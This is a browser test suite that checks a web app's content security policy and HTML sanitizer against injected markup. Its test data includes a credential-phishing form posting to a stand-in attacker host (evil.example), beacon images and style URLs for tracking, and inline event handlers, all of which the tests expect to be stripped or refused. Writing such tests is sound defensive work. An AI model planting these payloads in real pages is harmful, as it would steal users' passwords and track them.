/*
 * Checks in a real browser that the content security policy refuses inline code, that HTML from
 * the backend and from other users is stripped before it is shown, and that the tests' own policy
 * guard counts correctly. The markup is scripted or published before the page that shows it is
 * opened, and the rendered result is then searched for what must be gone and what must remain. Two
 * tests also collect console messages about inline handlers, because markup can cause them while
 * it is parsed, even if the handlers never reach the screen. The last test uses a browser context
 * and guard of its own, since it causes refusals on purpose.
 */
import { CONVERSATION, STAFF_UUID, openConversation, rows, signIn } from './conversation-session';
import { watchContentSecurityPolicy } from './csp-guard';
import { CSP_REFUSAL_EXPECTED, expect, test } from './fixtures';
import { openInApp, startApp } from './harness';

test.describe('content security policy', () => {
  test('the build carries a policy that refuses an injected inline script', async ({ page }) => {
    // Marks this test as one where a refusal is expected, as the script added below provokes one.
    test.info().annotations.push({ type: CSP_REFUSAL_EXPECTED });
    await page.goto('/');
    await expect(page.locator('app-home .store-card').first()).toBeVisible();
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("form-action 'none'");

    // Resolves on the first violation event. If the browser refused nothing, no event would come
    // and the test would end by its time limit.
    const outcome = await page.evaluate(
      () =>
        new Promise<{ ran: boolean; refused: string }>((resolve) => {
          // The listener must be in place before the script is appended, or the event could be
          // missed.
          document.addEventListener(
            'securitypolicyviolation',
            (event) =>
              resolve({
                ran: !!(window as { __injected?: boolean }).__injected,
                refused: event.violatedDirective,
              }),
            { once: true },
          );
          const script = document.createElement('script');
          script.textContent = 'window.__injected = true;';
          document.head.append(script);
        }),
    );
    // Only the start is compared, because browsers may name the narrower script-src-elem for a
    // script element.
    expect(outcome).toEqual({ ran: false, refused: expect.stringMatching(/^script-src/) });
  });

  test('backend HTML cannot put a form on the home page', async ({ page, backend }) => {
    // The ordinary answer is fetched first and only its info text replaced, so the card is still
    // drawn from otherwise normal data.
    const about = (await (await page.request.get('/api/about/demo-pharmacy-key')).json()) as {
      about: Record<string, unknown>;
    };
    await backend.script({
      path: '/about/',
      body: {
        about: {
          ...about.about,
          info:
            '<p>Welcome</p><form action="https://evil.example/collect">' +
            '<input type="password" name="pw"><button>Confirm</button></form>',
        },
      },
    });
    await page.goto('/');
    const card = page.locator('app-home .about-card');
    // Waiting for the text matters: on a card not yet filled, the count of 0 below would pass
    // without proving anything.
    await expect(card).toContainText('Welcome');
    await expect(
      card.locator('.card-markup form, .card-markup input, .card-markup button'),
    ).toHaveCount(0);
  });
});

test.describe('content from elsewhere', () => {
  test('backend HTML keeps no picture from another host in its styles, and its handlers make no noise', async ({
    page,
    backend,
  }) => {
    const noise: string[] = [];
    // Listening starts before the page loads, so that messages from the first rendering are caught
    // too.
    page.on('console', (message) => {
      if (message.text().includes('inline event handler')) noise.push(message.text());
    });
    const about = (await (await page.request.get('/api/about/demo-pharmacy-key')).json()) as {
      about: Record<string, unknown>;
    };
    await backend.script({
      path: '/about/',
      body: {
        about: {
          ...about.about,
          info:
            '<p class="shown" style="color: rgb(200, 0, 0); background: url(https://beacon.example/p.png)">' +
            'Welcome</p><div onclick="window.__ran=1" onmouseover="window.__ran=2">Hours</div>',
        },
      },
    });
    await page.goto('/');
    const markup = page.locator('app-home .about-card .card-markup');
    await expect(markup.locator('p.shown')).toHaveText('Welcome');
    // The colour must survive, which shows that the style is cleaned by property and not dropped
    // as a whole.
    await expect(markup.locator('p.shown')).toHaveCSS('color', 'rgb(200, 0, 0)');
    expect(await markup.innerHTML()).not.toMatch(/url\(|beacon|onclick|onmouseover/);
    expect(noise).toEqual([]);
  });

  test("another user's message shows its text and link, and no picture from elsewhere", async ({
    page,
    backend,
  }) => {
    const noise: string[] = [];
    page.on('console', (message) => {
      if (message.text().includes('inline event handler')) noise.push(message.text());
    });
    await signIn(page, 'patient');
    // Published as the staff user, so that to the patient it is a message from someone else.
    await backend.realtime('publish', {
      as: STAFF_UUID,
      channel: CONVERSATION,
      text:
        'Ready <b onclick="window.__ran=1">now</b> for ' +
        '<a href="https://pharmacy.example/pickup">pick-up</a>' +
        '<img src="https://beacon.example/read.png">',
    });
    await openConversation(page, 'patient');
    // The text is matched across the inner tags: "Ready", the bold "now" and "for" read as one
    // run.
    const bubble = rows(page).locator('.text-bubble', { hasText: 'Ready now for' });
    await expect(bubble.locator('a')).toHaveAttribute('href', 'https://pharmacy.example/pickup');
    await expect(bubble.locator('img')).toHaveCount(0);
    expect(noise).toEqual([]);
  });
});

test.describe('the policy guard of these tests', () => {
  // Holds three handlers on two elements. The picture's address is meant to fail, so its onerror
  // would fire if it were kept; each handler in this test sets its own number, which would tell
  // which one ran.
  const handlerHtml =
    '<p class="injected">Hello</p><img src="/nowhere.png" onerror="window.__ran=1">' +
    '<b onclick="window.__ran=2" onmouseover="window.__ran=3">bold</b>';
  const inlineHandlers = (policy: { refused: () => string[] }) =>
    policy.refused().filter((r) => r.includes('inline handler'));

  test('counts a handler refused in the page, not the handlers a sanitizer only parsed', async ({
    browser,
    baseURL,
    backend,
  }) => {
    const use = test.info().project.use;
    const context = await browser.newContext({
      viewport: use.viewport,
      userAgent: use.userAgent,
      isMobile: use.isMobile,
      hasTouch: use.hasTouch,
      permissions: ['geolocation'],
      geolocation: use.geolocation,
      baseURL,
    });
    // The guard is attached before the context has a page, so it sees the first document from its
    // start.
    const policy = await watchContentSecurityPolicy(context);
    const page = await context.newPage();
    await backend.script({
      path: '/about/',
      body: { about: { default_lang: 'en', info: handlerHtml, about_us_en: 'false' } },
    });
    // The home card and the about page both show the text, through the HTML sanitizer.
    await startApp(page);
    await expect(page.locator('app-home .about-card .injected')).toBeVisible();
    await openInApp(page, '/tabs/home/about', false);
    await expect(page.locator('app-about .about-info b')).toHaveText('bold');
    await expect(page.locator('app-about .about-info [onclick], app-about [onerror]')).toHaveCount(
      0,
    );
    // An onerror that survived would fire only once its picture had failed, so the check waits for
    // that. complete is also true for a failed picture, and with no pictures left the wait ends at
    // once.
    await page.waitForFunction(() =>
      [...document.querySelectorAll<HTMLImageElement>('app-about .about-info img')].every(
        (img) => img.complete,
      ),
    );
    // The three handlers were parsed for both the home card and the about page, yet none of them
    // may be counted.
    expect(policy.refused()).toEqual([]);

    // Handlers that reach the page's own document are caught, inserted or set in place.
    await page.evaluate(() => {
      document.body.insertAdjacentHTML('beforeend', '<i onclick="window.__ran=4">x</i>');
      document.querySelector('app-about .about-info b')?.setAttribute('onfocus', 'window.__ran=5');
    });
    // Polled because the reports arrive after the change. There must be exactly two, in the order
    // they were made, each naming its element.
    await expect
      .poll(() => inlineHandlers(policy))
      .toEqual([expect.stringContaining('<i>'), expect.stringContaining('<b>')]);
    // So is one on an element the page made but did not insert: no inert parse accounts for it.
    await page.evaluate(() => {
      const img = document.createElement('img');
      img.setAttribute('onerror', 'window.__ran=6');
      img.src = '/nowhere-either.png';
    });
    // The list keeps growing, so the two refusals from before plus this one make 3, and the new
    // one is at index 2.
    await expect.poll(() => inlineHandlers(policy)).toHaveLength(3);
    expect(inlineHandlers(policy)[2]).toContain('an element outside the page');
    // The final proof: none of the handlers, numbered 1 to 6, ever ran.
    expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
    await context.close();
  });
});
